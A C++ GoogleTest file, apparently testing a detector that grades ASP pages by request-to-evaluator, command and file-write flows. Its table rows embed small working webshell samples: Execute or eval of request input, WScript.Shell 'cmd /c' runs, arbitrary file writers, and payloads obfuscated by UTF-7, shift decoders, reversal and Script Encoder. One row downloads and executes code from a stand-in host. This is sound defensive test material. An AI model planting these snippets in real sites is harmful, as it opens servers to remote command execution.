/*
 * Feeds small ASP pages to the flow analysis and checks how strongly it reports them: kBlack where
 * request, decoded or fetched text reaches an evaluator, a command or a file write, kSuspicious
 * for doubtful cases and kNone for ordinary pages. Pages short enough to write out are rows of one
 * table, which a parameterised test hands to CheckFlowCase. Pages that have to be encoded, carry
 * raw bytes or grow very large are built at run time by the tests after the table, which call
 * flow::Analyze themselves and read the returned Finding. The tests share no state, so they can
 * run in any order. Many table rows come in near pairs, so a change that raises one verdict tends
 * to show up as a false report in its neighbour.
 */
#include "decode/script_encoder.h"
#include "flow/flow.h"
#include "flow_cases.h"

namespace qx::test {
namespace {

using flow::Strength;

// Holds no members of its own: the row comes from TestWithParam through GetParam. GoogleTest
// builds a new fixture object for each row, so nothing set up for one page can leak into the next.
class VbScriptFlow : public ::testing::TestWithParam<FlowCase> {};

// This single body serves the whole table, so a new page needs a new row and no new test. The row
// name ends up in the full test name, for example Pages/VbScriptFlow.Verdict/ExecuteOfRequest,
// which can be given to --gtest_filter to run one page alone.
TEST_P(VbScriptFlow, Verdict) { CheckFlowCase(GetParam()); }

INSTANTIATE_TEST_SUITE_P(
    Pages, VbScriptFlow,
    ::testing::Values(
        FlowCase{"FileEditorThatAlsoRunsCommands", "a.asp",
                 "<%\nSet fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Request.Form(\"p\"), True)\nf.Write Request.Form(\"t\")\nf.Close\n"
                 "Set sh = Server.CreateObject(\"WScript.Shell\")\nsh.Run \"cmd /c \" & Request.Form(\"c\")\n%>",
                 Strength::kBlack, "request_to_command", 7},
        FlowCase{"ExecuteOfRequest", "a.asp", "<html>\n<%\nExecute Request(\"a\")\n%>", Strength::kBlack, "code", 3},
        // "eval(request("c"))" with names broken by empty UTF-7 runs, and one
        // line in UTF-7 base64 ("eval(request(1))").
        FlowCase{"Utf7PageBrokenNames", "a.asp",
                 "<%@codepage=65000%>\n<%e+x-v+x-a+x-l(+x-r+x-e+x-q+x-u+x-e+x-s+x-t+x-(+ACI-c+ACI-)+x-)%>",
                 Strength::kBlack, "code", 2},
        FlowCase{"Utf7PageEncodedLine", "a.asp",
                 "<%@ CodePage = 65000 %>\n<%\n+AGUAdgBhAGwAKAByAGUAcQB1AGUAcwB0ACgAMQApACk-\n%>", Strength::kBlack,
                 "code", 3},
        FlowCase{"Utf7PlusSignKept", "a.asp",
                 "<%@codepage=65000%>\n<%\nn = 1 +- 2\nResponse.Write Server.HTMLEncode(Request(\"q\"))\n%>",
                 Strength::kNone},
        FlowCase{"FragmentWithoutDelimiters", "a.asp",
                 "If Request(\"k\") <> \"\" Then\nExecuteGlobal Request(\"k\")\nEnd If\n", Strength::kBlack, "code", 2},
        FlowCase{"PlainTextPageIsNotCode", "a.asp", "Execute the request form as the manual says: Request(\"x\")\n",
                 Strength::kNone},
        FlowCase{"CommentEndsAtTheBlockEnd", "a.asp", "<%' note %><%Execute Request(\"a\")%>", Strength::kBlack, "code",
                 1},
        FlowCase{"JScriptEvalHeldInAVariable", "a.asp",
                 "<%@ Language=JScript %><% var p = Request.Form(\"z\"); var e = eval; // run\n%><% e(p + ''); %>",
                 Strength::kBlack, "code", 2},
        FlowCase{"JScriptEvalHeldInAnObject", "a.asp",
                 "<script runat=\"server\" language=\"javascript\">\nvar p = Request.Form(\"z\");\n"
                 "var o = {'E' : eval};\no.E(p + '');\n</script>",
                 Strength::kBlack, "code", 4},
        FlowCase{"EvalStatementWithoutParentheses", "a.asp", "<%\nxx = request(\"xx\")\nRain = xx\neval Rain\n%>",
                 Strength::kBlack, "code", 4},
        FlowCase{"ExecuteGlobalThroughFunction", "a.asp",
                 "<%\nFunction Dec(s)\n  Dec = StrReverse(s)\nEnd Function\nExecuteGlobal Dec(Request.Form(\"z\"))\n%>",
                 Strength::kBlack, "code", 5},
        FlowCase{"FoldedShellProgId", "a.asp",
                 "<%\nSet ws = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\")\n"
                 "ws.Run \"cmd /c \" & Request.QueryString(\"c\"), 0, True\n%>",
                 Strength::kBlack, "command", 3},
        FlowCase{"ReversedProgIdExec", "a.asp",
                 "<%\nSet o = Server.CreateObject(StrReverse(\"llehS.tpircSW\"))\n"
                 "Response.Write o.Exec(Request(\"c\")).StdOut.ReadAll\n%>",
                 Strength::kBlack, "command"},
        FlowCase{"WithBlockRun", "a.asp",
                 "<%\nWith CreateObject(\"WScript.Shell\")\n  .Run Request(\"c\")\nEnd With\n%>", Strength::kBlack,
                 "command"},
        FlowCase{"ShellApplication", "a.asp",
                 "<%\nSet sa = CreateObject(\"Shell.Application\")\nsa.ShellExecute Request(\"f\"), \"\", \"\", "
                 "\"open\", 0\n%>",
                 Strength::kBlack, "command"},
        FlowCase{"ServerObjectTag", "a.asp",
                 "<object runat=\"server\" id=\"sh\" progid=\"WScript.Shell\"></object>\n<% sh.Run Request(\"c\") %>",
                 Strength::kBlack, "command"},
        FlowCase{"ScriptControlAddCode", "a.asp",
                 "<% Set o = Server.CreateObject(\"ScriptControl\")\no.Language = \"vbscript\"\n"
                 "o.AddCode(Request(\"code\")) %>",
                 Strength::kBlack, "code"},
        FlowCase{"NestedConstantCode", "a.asp",
                 "<%\nx = \"ex0ecu0te(req0uest(\"\"a\"\"))\"\nx = Replace(x, \"0\", \"\")\nEval x\n%>",
                 Strength::kBlack, "code"},
        FlowCase{"JScriptBlock", "a.asp",
                 "<%@ Language=\"JScript\" %><% var s = Request.Form(\"s\"); eval(String(s)); %>", Strength::kBlack,
                 "code"},
        FlowCase{
            "FileWriterShell", "a.asp",
            "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
            "Set f = fso.CreateTextFile(Server.MapPath(Request(\"p\")), True)\nf.Write Request(\"t\")\nf.Close\n%>",
            Strength::kBlack, "file_write", 4},
        FlowCase{"StreamSaveToFile", "a.asp",
                 "<%\nSet st = Server.CreateObject(\"ADODB.Stream\")\nst.Open\nst.WriteText Request.Form(\"body\")\n"
                 "st.SaveToFile Server.MapPath(Request.Form(\"name\")), 2\n%>",
                 Strength::kBlack, "file_write", 5},
        // Legitimate patterns that must stay clean or below black
        FlowCase{"DatabaseHelperNamedExecute", "a.asp",
                 "<%\nFunction Execute(sql)\n  Set Execute = conn.Execute(sql)\nEnd Function\n"
                 "Set rs = Execute(\"select * from t where id=\" & Request(\"id\"))\n%>",
                 Strength::kNone},
        FlowCase{"SqlTextToIncludedHelper", "a.asp",
                 "<!--#include file=\"conn.asp\"-->\n<% Execute(\"Update [t] Set n=1 where id=\" & Request(\"id\")) %>",
                 Strength::kNone},
        FlowCase{"HexDigitsThroughEval", "a.asp",
                 "<%\ns = Request(\"s\")\nv = Eval(\"&h\" + Mid(s, 2, 2))\nResponse.Write v\n%>", Strength::kNone},
        FlowCase{"DispatchByNameIsOnlySuspicious", "a.asp",
                 "<%\naction = Request(\"a\")\nExecute \"Call \" & action & \"()\"\n%>", Strength::kSuspicious, "code"},
        FlowCase{"GeneratedHtmlPage", "a.asp",
                 "<%\nid = Request(\"id\")\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(\"/html/\" & id & \".html\"))\nf.WriteLine "
                 "Request(\"body\")\n%>",
                 Strength::kNone},
        FlowCase{"TemplateFilledWithRequest", "a.asp",
                 "<%\ncode = Replace(tpl, \"$title$\", Request(\"title\"))\nSet fso = "
                 "CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(Request(\"page\")))\nf.WriteLine code\n%>",
                 Strength::kSuspicious, "file_write"},
        FlowCase{"ReadModeOpenTextFile", "a.asp",
                 "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet t = "
                 "fso.OpenTextFile(Server.MapPath(Request(\"f\")))\n"
                 "Response.Write t.ReadAll\nt.Write Request(\"x\")\n%>",
                 Strength::kNone},
        FlowCase{"HelperCalledWithPathOrContentNeverBoth", "a.asp",
                 "<%\nSub SaveFile(p, c)\n  Set f = fso.CreateTextFile(p, True)\n  f.Write c\nEnd Sub\n"
                 "SaveFile Request(\"p\"), \"fixed text\"\nSaveFile Server.MapPath(\"log.txt\"), Request(\"c\")\n%>",
                 Strength::kNone},
        FlowCase{"HelperCalledWithBoth", "a.asp",
                 "<%\nSub SaveFile(p, c)\n  Set f = fso.CreateTextFile(p, True)\n  f.Write c\nEnd Sub\n"
                 "SaveFile Request(\"p\"), Request(\"c\")\n%>",
                 Strength::kBlack, "file_write", 6},
        FlowCase{"ValidatedRightAfterReading", "a.asp",
                 "<%\nid = Request(\"id\")\nid = CLng(id)\nExecute(\"show\" & id)\n%>", Strength::kNone},
        FlowCase{"StreamHelperJudgedPerCall", "a.asp",
                 "<%\nFunction Save(name, body)\n  st.WriteText(body)\n  st.SaveToFile Server.MapPath(name), 2\nEnd "
                 "Function\n"
                 "Save Request(\"n\"), \"fixed\"\nSave \"log.txt\", Request(\"b\")\n%>",
                 Strength::kNone},
        FlowCase{"NumericConversionEndsTaint", "a.asp", "<%\nn = CInt(Request(\"n\"))\nExecute(\"x = \" & n)\n%>",
                 Strength::kNone},
        FlowCase{"EditorUnderPageFolder", "a.asp",
                 "<%\nname = Request(\"name\")\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.OpenTextFile(Server.MapPath(\"./\" & name), 2, True)\nf.Write Request.Form(\"body\")\n%>",
                 Strength::kSuspicious, "file_write"},
        FlowCase{
            "RequestFolderAndRequestName", "a.asp",
            "<%\nd = Request(\"dir\")\np = d & \"\\\" & Request(\"name\")\n"
            "Set f = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(p, True)\nf.Write Request(\"t\")\n%>",
            Strength::kBlack, "file_write", 5},
        FlowCase{"UploadBodyCutAtHeaderBoundary", "a.asp",
                 "<%\nct = Request.ServerVariables(\"HTTP_CONTENT_TYPE\")\nb = Split(ct, \"=\")(1)\n"
                 "parts = Split(body, b)\ndata = Mid(parts(1), 5)\n"
                 "Set f = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(Request(\"p\"), True)\n"
                 "f.Write data\n%>",
                 Strength::kNone},
        // A shift decoder on a GBK page: the double-byte separator is one
        // character to Mid, and text characters pass through Chr(Asc(...)).
        FlowCase{"DoubleByteSeparatorDecoder", "a.asp",
                 "<%\nhu = \"b!>!sfrvftu)#q#*\xC1\xD5(\xD6\xD0\xC1\xD5"
                 "fyfdvuf!b\"\nExecute UnEncode(hu)\n"
                 "Function UnEncode(t)\nFor i = 1 To Len(t)\n  If Mid(t, i, 1) <> \"\xC1\xD5\" Then\n"
                 "    If Asc(Mid(t, i, 1)) < 32 Or Asc(Mid(t, i, 1)) > 126 Then\n"
                 "      a = a & Chr(Asc(Mid(t, i, 1)))\n    Else\n      a = a & Chr(Asc(Mid(t, i, 1)) - 1)\n"
                 "    End If\n  Else\n    a = a & vbCrLf\n  End If\nNext\nUnEncode = a\nEnd Function\n%>",
                 Strength::kBlack, "code", 3},
        // Decoded code held in a variable, reworked, or kept in the session
        // between statements before it runs.
        FlowCase{
            "DecodedCodeHeldInVariables", "a.asp",
            "<%\nFunction D(t)\nFor i = 1 To Len(t)\n a = a & Chr(Asc(Mid(t, i, 1)) - 1)\nNext\nD = a\nEnd Function\n"
            "c = \"fyfdvuf!sfrvftu)#b#*\"\ncode = D(c)\ncode = Replace(code, \"~\", vbCrLf)\n"
            "If Session(\"k\") = \"\" Then Session(\"k\") = code\nExecute Session(\"k\")\n%>",
            Strength::kBlack, "request_to_code", 12},
        FlowCase{
            "HarmlessDecodedCodeHeldInVariable", "a.asp",
            "<%\nFunction D(t)\nFor i = 1 To Len(t)\n a = a & Chr(Asc(Mid(t, i, 1)) - 1)\nNext\nD = a\nEnd Function\n"
            "code = D(\"y!>!2\")\nExecute code\n%>",
            Strength::kNone},
        // The request object named through an evaluator is the request itself.
        FlowCase{"RequestObjectThroughEval", "a.asp",
                 "<%\nx = 1\neval(eval(chr(114)&chr(101)&chr(113)&chr(117)&chr(101)&chr(115)&chr(116))(\"p\"))\n%>",
                 Strength::kBlack, "code", 3},
        FlowCase{"RequestFormThroughEvalInJScript", "a.asp",
                 "<%@ LANGUAGE=\"JScript\" %>\n<%\nvar k = \"p\";\neval(eval(\"Req\" + \"uest.Fo\" + \"rm\")(k) + "
                 "\"\");\n%>",
                 Strength::kBlack, "code", 4},
        FlowCase{"OtherNameThroughEvalStaysConstant", "a.asp", "<%\nn = eval(\"Ses\" & \"sion\")(\"n\")\neval(n)\n%>",
                 Strength::kNone},
        // Posted text saved over the page itself runs on the next request;
        // under a fixed script name it may be a plug-in installer's; a config
        // page built around a value is neither.
        FlowCase{"RequestTextSavedAsFixedScript", "a.asp",
                 "<%\nSet s = Server.CreateObject(\"ADODB.Stream\")\ns.Type = 2\ns.Open\ns.WriteText Request(\"d\")\n"
                 "s.SaveToFile Server.MapPath(\"page2.asp\"), 2\n%>",
                 Strength::kNone},
        FlowCase{"RequestTextOverwritesThePage", "a.asp",
                 "<%\nt = Request(\"t\")\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(Request.ServerVariables(\"SCRIPT_NAME\")))\nf.Write t\n%>",
                 Strength::kBlack, "file_write", 5},
        FlowCase{"SettingWrittenIntoConfigScript", "a.asp",
                 "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(\"conn.asp\"), True)\n"
                 "f.Write \"<\" & \"% db = \"\"\" & Request(\"db\") & \"\"\" %\" & \">\"\n%>",
                 Strength::kNone},
        FlowCase{"RequestTextSavedAsFixedData", "a.asp",
                 "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(\"notes.txt\"), True)\nf.Write Request(\"n\")\n%>",
                 Strength::kNone},
        // Code decoded by the page's own functions before it runs.
        FlowCase{
            "ShiftDecoderLoop", "a.asp",
            "<%\nFunction Dec(t)\n  For i = 1 To Len(t)\n    If Mid(t, i, 1) = \"!\" Then\n      Dec = Dec & \" \"\n"
            "    Else\n      Dec = Dec & Chr(Asc(Mid(t, i, 1)) - 1)\n    End If\n  Next\nEnd Function\n"
            "Execute Dec(\"Fwbm!Sfrvftu)Dis)224**\")\n%>",
            Strength::kBlack, "request_to_code", 11},
        FlowCase{"SplitNumbersDecoderAfterUse", "a.asp",
                 "<%ExecuteGlobal(U(p))\n"
                 "p = \"*76*125*104*115*39*89*108*120*124*108*122*123*47*74*111*121*47*56*56*58*48*48\"\n"
                 "Function U(s) : a = Split(s, \"*\") : For k = 1 To UBound(a) : U = U & Chr(a(k) - 7) : Next : "
                 "End Function%>",
                 Strength::kBlack, "request_to_code", 1},
        FlowCase{"DecodedHarmlessCode", "a.asp",
                 "<%\nFunction Dec(t)\n  For i = 1 To Len(t) : Dec = Dec & Chr(Asc(Mid(t, i, 1)) - 1) : Next\n"
                 "End Function\nExecute Dec(\"Sftqpotf/Xsjuf!2\")\n%>",
                 Strength::kSuspicious, "decoded"},
        FlowCase{"DecoderThatNeverEnds", "a.asp",
                 "<%\nFunction Dec(t)\n  Do While 1\n    Dec = Dec & t\n  Loop\nEnd Function\nExecute Dec(\"x\")\n%>",
                 Strength::kSuspicious, "decoded"},
        // A lookup table read by the decoder: a page-level Array.
        FlowCase{"DecoderReadsPageArrayToRequest", "a.asp",
                 "<%\npublic t, k\nt = Array(\"e\", \"r\", \"q\")\nk = \"123\"\n"
                 "If Session(\"c\") = \"\" Then : Session(\"c\") = Dec(\"1val(21\" & \"3u1st(\" & Chr(34) & \"x\" & "
                 "Chr(34) & \"))\") : End If : Execute Session(\"c\")\n"
                 "Function Dec(s) : For i = 1 To Len(s) : c = Mid(s, i, 1) : p = InStr(k, c) : "
                 "If p > 0 Then : c = t(p - 1) : End If : Dec = Dec & c : Next : End Function\n%>",
                 Strength::kBlack, "request_to_code", 5},
        // Octal literals without the O: Chr(&0145) is "e".
        FlowCase{"ScriptControlWithOctalCharCodes", "a.asp",
                 "<%\nSet sc = Server.CreateObject(\"MSScriptControl.ScriptControl\")\nsc.Language = \"VBScript\"\n"
                 "sc.AddObject \"request\", Request\n"
                 "sc.ExecuteStatement(Chr(&0145) & \"val(r\" & Chr(&0145) & \"quest(\"\"a\"\"))\")\n%>",
                 Strength::kBlack, "request_to_code", 5},
        // One statement per Execute: a file opened in one, written in the next.
        FlowCase{"ExecuteChainWritesRequestFile", "a.asp",
                 "<%\nFunction D(s) : D = Replace(Replace(s, \"~\", \"e\"), \"|\", \"(\") : End Function\n"
                 "Set f = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(Server.MapPath(\"log.txt\"))\n"
                 "c = \"Set fs = Server.Cr~at~Obj~ct|\"\"Scripting.FileSystemObject\"\")\" : Execute(D(c))\n"
                 "c = \"body = R~qu~st|\"\"b\"\")\" : Execute(D(c))\n"
                 "c = \"Set f = fs.Cr~at~T~xtFil~|R~qu~st|\"\"p\"\"), True)\" : Execute(D(c))\n"
                 "c = \"f.Writ~ body\" : Execute(D(c))\n%>",
                 Strength::kBlack, "request_to_file_write", 7},
        FlowCase{"ExecuteChainOfHarmlessStatements", "a.asp",
                 "<%\nc = \"x = Request(\"\"n\"\")\" : Execute c\n"
                 "c = \"Response.Write Server.HTMLEncode(x)\" : Execute c\n%>",
                 Strength::kNone},
        // A dropped script started by the page; server code inside a client script element still runs.
        FlowCase{"RunsTheFileItWrote", "a.asp",
                 "<script language=\"VBScript\">\n<%\nSet fs = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fs.CreateTextFile(\"c:\\temp\\get.vbs\", True)\nf.Write \"x = 1\" & vbCrLf\nf.Close\n"
                 "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"c:\\temp\\get.vbs\", 0, False\n%>\n</script>",
                 Strength::kBlack, "written_file_to_command", 8},
        FlowCase{"RunsAFixedProgramAfterWritingALog", "a.asp",
                 "<%\nSet fs = CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fs.CreateTextFile(Server.MapPath(\"run.log\"), True)\nf.Write Now\nf.Close\n"
                 "Set sh = CreateObject(\"WScript.Shell\")\nsh.Run \"notepad.exe\", 0, False\n%>",
                 Strength::kNone},
        // A command handed to a local FTP service's SITE EXEC.
        FlowCase{"SiteExecSentToLocalFtpService", "a.asp",
                 "<%\ncmd = Trim(Request(\"c\"))\nSet x = Server.CreateObject(\"Microsoft.XMLHTTP\")\n"
                 "x.open \"GET\", \"http://127.0.0.1:43958/a\", True\n"
                 "x.send \"User u\" & vbCrLf & \"SITE EXEC \" & cmd & vbCrLf & \"QUIT\"\n%>",
                 Strength::kBlack, "request_to_command", 5},
        FlowCase{"FtpCommandsWithoutExec", "a.asp",
                 "<%\nd = Trim(Request(\"d\"))\nSet x = Server.CreateObject(\"Microsoft.XMLHTTP\")\n"
                 "x.open \"GET\", \"http://127.0.0.1:21/a\", True\nx.send \"CWD \" & d & vbCrLf & \"QUIT\"\n%>",
                 Strength::kNone},
        FlowCase{"JScriptNewActiveXShell", "a.asp",
                 "<%@ Language = \"JScript\" %>\n<%\nvar q = Request(\"q\")();\n"
                 "var sh = new ActiveXObject(\"WScript.Shell\");\nvar p = sh.Exec(\"cmd /c \" + q);\n%>",
                 Strength::kBlack, "request_to_command", 5},
        // Code fetched from another server, then run.
        FlowCase{"ExecuteOfFetchedPage", "a.asp",
                 "<%\nFunction Fetch(u)\n  Set h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\n"
                 "  h.open \"GET\", u, False\n  h.send\n  Fetch = h.responseText\nEnd Function\n"
                 "code = Session(\"c\")\nIf code = \"\" Then code = Fetch(\"http://example.com/a.txt\")\n"
                 "Execute code\n%>",
                 Strength::kBlack, "remote_to_code", 10},
        FlowCase{"FetchedPageShownNotRun", "a.asp",
                 "<%\nSet h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", \"http://example.com/n\", "
                 "False\n"
                 "h.send\nResponse.Write h.responseText\nconn.Execute \"update t set n = 1\"\n%>",
                 Strength::kNone},
        // A function that returns the request or eval itself, by its argument.
        FlowCase{"JScriptFunctionHandsBackEval", "a.asp",
                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"c\") + \"\"; } else { "
                 "return eval; } }\n"
                 "g()(g(1));\n%>",
                 Strength::kBlack, "request_to_code", 4},
        FlowCase{"JScriptFunctionHandsBackConverter", "a.asp",
                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"n\") + \"\"; } else { "
                 "return Number; } }\n"
                 "Response.Write(g()(g(1)) + 1);\n%>",
                 Strength::kNone},
        // Reversing decoders prepend each character; reads of the result in
        // between must see the text in order.
        FlowCase{"PrependingDecoderReadBetweenSteps", "a.asp",
                 "<%\nFunction R(s)\n  For i = 1 To Len(s)\n    c = Mid(s, i, 1)\n    If c = \"~\" Then c = \" \"\n"
                 "    r = c & r\n    If Len(r) = 3 Then r = \"\" & r\n  Next\n  R = \"Ex\" & r\nEnd Function\n"
                 "Execute R(\")\"\"a\"\"(tseuqeR~etuce\")\n%>",
                 Strength::kBlack, "request_to_code", 11},
        FlowCase{"PrependingDecoderOfHarmlessCode", "a.asp",
                 "<%\nFunction R(s)\n  For i = 1 To Len(s) : r = Mid(s, i, 1) & r : Next\n  R = r\nEnd Function\n"
                 "Execute R(\")\"\"a\"\"(noisseS~etirW.esnopseR\")\n%>",
                 Strength::kSuspicious, "decoded"},
        // The request picks which of several blocks of code runs; short
        // routine names picked the same way are a page's dispatcher.
        FlowCase{"RequestPicksCodeBlockInJScript", "a.asp",
                 "<script runat=server language=jscript>\nvar k = String(Request.Form(\"k\"));\n"
                 "var run = {'go': eval};\nvar a = \"Response.Write(Server.MapPath('/') + ' ' + new Date());\";\n"
                 "var b = \"var f = new ActiveXObject('Scripting.FileSystemObject'); f.DeleteFile('x');\";\n"
                 "var c = \"\";\nswitch (k) {\ncase \"a\": c = a; break;\ncase \"b\": c = b; break;\n}\nrun.go(c);\n"
                 "</script>",
                 Strength::kBlack, "request_to_code", 11},
        FlowCase{
            "RequestPicksCodeBlockInVbScript", "a.asp",
            "<%\nSelect Case Request(\"m\")\nCase \"1\"\n  c = \"Response.Write Server.MapPath(\"\"/\"\") & vbCrLf & "
            "Now()\"\n"
            "Case \"2\"\n  c = \"Set f = CreateObject(\"\"Scripting.FileSystemObject\"\") : f.DeleteFile \"\"x\"\"\"\n"
            "End Select\nExecute c\n%>",
            Strength::kBlack, "request_to_code", 8},
        FlowCase{
            "RequestPicksRoutineName", "a.asp",
            "<%\nSelect Case Request(\"act\")\nCase \"list\"\n  r = \"ShowList\"\nCase \"edit\"\n  r = \"ShowForm\"\n"
            "End Select\nExecute r\n%>",
            Strength::kNone},
        // A wheel decoder: a Sub turns the wheel through a ByRef parameter,
        // a Select Case maps the characters off the wheel.
        FlowCase{
            "DecoderWithByRefSubAndSelectCase", "a.asp",
            "<%\nConst W = \"abcdefghijklmnopqrstuvwxyz\"\n"
            "Sub Turn(ByRef r, ByVal n)\n  For i = 1 To n : r = Mid(r, 2) & Left(r, 1) : Next\n  n = 0\nEnd Sub\n"
            "Function Pick(c)\n  Select Case c\n  Case \"#\", \"~\"\n    Pick = \" \"\n  Case Else\n    Pick = c\n"
            "  End Select\nEnd Function\n"
            "Function D(s)\n  t = W : n = 1\n  Call Turn(t, n)\n  Turn t, n\n  For i = 1 To Len(s)\n    c = Mid(s, i, "
            "1)\n"
            "    k = InStr(1, t, c, vbBinaryCompare)\n    If k > 0 Then D = D & Mid(W, k, 1) Else D = D & Pick(c)\n"
            "  Next\nEnd Function\nExecute D(\"gzgewvg#tgswguv(\"\"c\"\")\")\n%>",
            Strength::kBlack, "request_to_code", 25},
        // A template component writing the file the request names from the
        // template the request names; under the page's own names it is clean.
        FlowCase{"TemplateProcessorBetweenRequestPaths", "a.asp",
                 "<%\nsrc = Request.Form(\"src\")\ndest = Request.Form(\"dest\")\n"
                 "Set t = Server.CreateObject(\"MSWC.Tools\")\nt.ProcessForm dest, src\n%>",
                 Strength::kBlack, "file_write", 5},
        FlowCase{"TemplateProcessorOfThePage", "a.asp",
                 "<%\nSet t = Server.CreateObject(\"MSWC.Tools\")\n"
                 "t.ProcessForm Server.MapPath(\"out.htm\"), Server.MapPath(\"tpl.htm\")\n%>",
                 Strength::kNone},
        // A block If written on one line with colons inside the decoder loop.
        FlowCase{"DecoderWithColonBlockIf", "a.asp",
                 "<%\nFunction R(s) : For i = 1 To Len(s) : If Mid(s, i, 1) <> \"~\" Then r = Mid(s, i, 1) & r : "
                 "Else : r = \" \" & r : End If : Next : R = r : End Function\n"
                 "Execute R(\")\"\"a\"\"(tseuqer~etucexe\")\n%>",
                 Strength::kBlack, "request_to_code", 3},
        // + joins strings; the first step adds a character to Empty.
        FlowCase{"DecoderJoiningWithPlus", "a.asp",
                 "<%\nFunction R(s)\n  For i = 1 To Len(s)\n    r = Mid(s, i, 1) + r\n  Next\n  R = r\nEnd Function\n"
                 "Execute R(\")\"\"a\"\"(tseuqer etucexe\")\n%>",
                 Strength::kBlack, "request_to_code", 8},
        FlowCase{"UploadClassBinaryRead", "a.asp",
                 "<%\nd = Request.BinaryRead(Request.TotalBytes)\nSet st = Server.CreateObject(\"ADODB.Stream\")\n"
                 "st.Write d\nst.SaveToFile Server.MapPath(Request.QueryString(\"name\")), 2\n%>",
                 Strength::kSuspicious, "file_write"}),
    [](const ::testing::TestParamInfo<FlowCase>& info) { return std::string(info.param.name); });

// Covers pages whose server block is stored in the Script Encoder form. Two pages go through the
// same encoding step, one where the request reaches Execute and one where it does not, so a
// verdict based merely on the presence of encoded text would fail one of the two checks.
TEST(VbScriptFlowEncoded, EncodedBlockIsDecodedAndLinesKept) {
  // Just the statements go through EncodedBlock; the directive, the HTML and the <% %> delimiters
  // stay as plain text around it. The two statements are separated by CR LF inside the block, so
  // the decoder has to give back a line break there, or the assignment and the Execute would run
  // together as one statement.
  const std::string page = "<%@ LANGUAGE = VBScript.Encode %>\n<html>\n<%" +
                           EncodedBlock("x = Request(\"k\")\r\nExecute x") + "%>\n</html>\n";
  // This asks the cheap gate about the page as it is stored, with its block still encoded. A gate
  // that looked for nothing but plain statement text would turn such a page away before decoding.
  // The check is an ASSERT, so a refusal ends the test here and is not confused with a wrong
  // verdict from Analyze.
  ASSERT_TRUE(flow::WorthParsing(flow::Language::kVbScript, page));
  // The language is passed in directly, so this result does not depend on how LanguageOf reads the
  // directive. The deep nesting test at the end takes the other route and lets LanguageOf choose.
  const flow::Finding f = flow::Analyze(flow::Language::kVbScript, page);
  // The rule is printed on failure, which tells a page that matched a weaker rule from one that
  // matched nothing.
  EXPECT_EQ(f.strength, flow::Strength::kBlack) << f.rule;
  // Encoded text around a harmless block stays clean.
  const std::string clean = "<%" + EncodedBlock("Response.Write Request(\"k\")\r\nExecute \"y = 1\"") + "%>";
  // This block has both a request read and an Execute, but no path joins them: the request goes to
  // Response.Write, and Execute receives the constant "y = 1". A verdict above kNone would mean
  // that the two were linked merely for standing in the same block. The page also has no language
  // directive, so the encoded block has to be recognised by itself.
  EXPECT_EQ(flow::Analyze(flow::Language::kVbScript, clean).strength, flow::Strength::kNone);
}

// A page that declares a single-byte code page: its high bytes are one
// character each, not the lead of a double-byte pair.
TEST(VbScriptFlowEncoded, DeclaredSingleByteCodePageDecodes) {
  // The bytes 0xFE 0xFD stand side by side on purpose. Read as single bytes, the first string has
  // four characters; read as a double-byte pair it would have three, and the count would be off
  // for what follows. The request read and the Execute come after these bytes, so a wrong count
  // happens before the code that decides the verdict. Each \xfd is followed by a quote, which ends
  // the hex escape; a letter from a to f there would be taken into it.
  const std::string body = "t = \"Ba\xfe\xfd\" & \"ar\xfd\"\r\nx = Request(\"k\")\r\nExecute x";
  // The charset is declared in plain markup before the block, where it can be read without
  // decoding anything. The block is encoded with code page 1252 while the page declares 1254; both
  // are single-byte code pages, so the high bytes count as one character each under either.
  const std::string page =
      "<%@ LANGUAGE = VBScript.Encode %>\n<meta charset=windows-1254>\n<%" + EncodedBlock(body, 1252) + "%>\n";
  // Nothing but the page text is passed in, so the code page has to be found from the meta
  // element.
  const flow::Finding f = flow::Analyze(flow::Language::kVbScript, page);
  // A non-fatal check, so the line below is still compared when the strength is wrong, and both
  // results show in one run.
  EXPECT_EQ(f.strength, flow::Strength::kBlack) << f.rule;
  EXPECT_EQ(f.line, 5);
}

// Puts several kinds of damage between a request read and the Execute that uses it: bytes that are
// not valid text, a zero byte, a string without its closing quote and a block without its closing
// delimiter. The analysis has to get past all of them and still keep what it knew about x.
TEST(VbScriptFlowBounds, BrokenBytesAndUnterminatedCode) {
  std::string page = "<%\nx = Request(\"a\")\n";
  // The length is given because the text contains a zero byte; built from the pointer alone, the
  // string would stop after the first two bytes and lose the open quote and the newline. The 19 is
  // four raw bytes, a space, a quote, the 12 letters of the word and the newline, so it has to
  // change with the literal.
  page += std::string("\xff\xfe\x00\x80 \"unterminated\n", 19);
  page += "Execute x";  // no closing %>
  // The flow can be seen just by a scan that neither stops at the zero byte nor throws away a
  // block that reaches the end of the input.
  EXPECT_EQ(flow::Analyze(flow::Language::kVbScript, page).strength, flow::Strength::kBlack);
}

// Decoders walk inputs of tens of kilobytes a character at a time, reading
// the whole input and the result at each step; that must stay linear for
// the evaluation to finish within its bounds, in single- and double-byte text.
TEST(VbScriptFlowBounds, LongInputsThroughCharacterDecoders) {
  // One decoder shape together with the padding it has to walk through. The test loop builds a
  // whole page from each entry.
  struct Case {
